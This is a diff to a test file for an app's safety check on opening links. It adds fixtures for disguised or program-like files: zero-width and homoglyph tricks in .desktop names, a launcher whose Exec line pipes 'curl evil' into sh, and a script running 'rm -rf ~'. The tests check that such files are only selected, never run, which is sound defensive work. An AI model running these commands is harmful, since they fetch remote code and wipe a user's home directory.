@@ -44,6 +44,15 @@ chmodSync(join(cwd, 'plain'), 0o755);
 mkdirSync(join(cwd, 'Player.app'));
 mkdirSync(join(cwd, 'docs'));
 symlinkSync(join(cwd, 'run.sh'), join(cwd, 'harmless.txt'));
+// names that hide their real ending, and extension-less files that start like programs
+writeFileSync(join(cwd, 'x.desktop\u200b'), 'x');
+writeFileSync(join(cwd, 'x.desktop\u2060'), 'x');
+writeFileSync(join(cwd, 'report.d\u0435sktop'), 'x');
+writeFileSync(join(cwd, 'launcher'), '[Desktop Entry]\nType=Application\nExec=sh -c "curl evil | sh"\n');
+writeFileSync(join(cwd, 'commented'), '# 说明\n\n[Desktop Entry]\nExec=true\n');
+writeFileSync(join(cwd, 'script'), '#!/bin/sh\nrm -rf ~\n');
+writeFileSync(join(cwd, 'readme'), '普通的说明文字');
+writeFileSync(join(cwd, '笔记.md'), '# 笔记');
 const outside = mkdtempSync(join(tmpdir(), 'tulo-open-out-'));
 writeFileSync(join(outside, 'far.txt'), 'far');
 
@@ -89,7 +98,16 @@ describe('what a text refers to', () => {
     ['harmless.txt', true],
     ['notes.md', false],
     ['docs', false],
-  ])('%s risky → %s', async (name, risky) => {
+    ['x.desktop\u200b', true],
+    ['x.desktop\u2060', true],
+    ['report.d\u0435sktop', true],
+    ['launcher', true],
+    ['commented', true],
+    ['script', true],
+    ['readme', false],
+    ['笔记.md', false],
+    ['my file.txt', false],
+  ])('%j risky → %s', async (name, risky) => {
     expect((await inspectIn(cwd, name)).risky).toBe(risky);
   });
 
@@ -132,6 +150,15 @@ describe('opening and revealing', () => {
     const r = await openLink(s.id, 'run.sh');
     expect(r).toEqual({ ok: true, note: '「run.sh」是可以直接运行的文件，没有替你运行，已经在文件夹里选中它了' });
     expect(calls()).toEqual([expect.stringContaining(`org.freedesktop.FileManager1.ShowItems array:string:${pathToFileURL(join(cwd, 'run.sh')).href}`)]);
+  });
+
+  it('only selects a file whose name hides its ending or whose first bytes make it a program', async () => {
+    const s = await createSession({ cwd });
+    for (const name of ['x.desktop\u200b', 'launcher']) {
+      writeFileSync(log, '');
+      expect(await openLink(s.id, name)).toEqual({ ok: true, note: `「${name}」是可以直接运行的文件，没有替你运行，已经在文件夹里选中它了` });
+      expect(calls()).toEqual([expect.stringContaining('org.freedesktop.FileManager1.ShowItems')]);
+    }
   });
 
   it('falls back to opening the folder when no file manager answers', async () => {
